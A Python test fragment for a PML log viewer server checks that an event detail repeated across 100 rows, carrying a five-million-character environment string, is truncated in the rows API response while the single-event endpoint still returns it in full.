    from pml_writer import HEADER_SIZE

    w = PmlWriter()
    w.add_process(0, process_id=1, process_name='big.exe')
    env = 'A=' + 'x' * 5_000_000
    w.add_event(
        0,
        EC_PROCESS,
        PROCESS_START,
        thread_id=1,
        timestamp=5,
        detail=process_start(0, 'big', 'C:\\', [env]),
    )
    for _ in range(99):
        w.add_event(0, EC_PROCESS, PROCESS_START, thread_id=1, timestamp=5)
    w.to_bytes()
    w.offset_overrides.update({i: HEADER_SIZE for i in range(1, 100)})
    server = viewer_server(pml_file(w))
    everything = get_json(server, '/api/info')[1]['everything']
    status, headers, body = server.request(
        f'/api/rows?filter={everything}&count=100', headers={'X-Vantrel-Token': server.token}
    )
    assert status == 200 and len(body) < 2 << 20
    rows = json.loads(body)['rows']
    assert len(rows) == 100 and all(r['detail']['Environment'].endswith('…') for r in rows)
    status, props = get_json(server, '/api/event/7')
    assert props['event']['detail']['Environment'].strip() == env
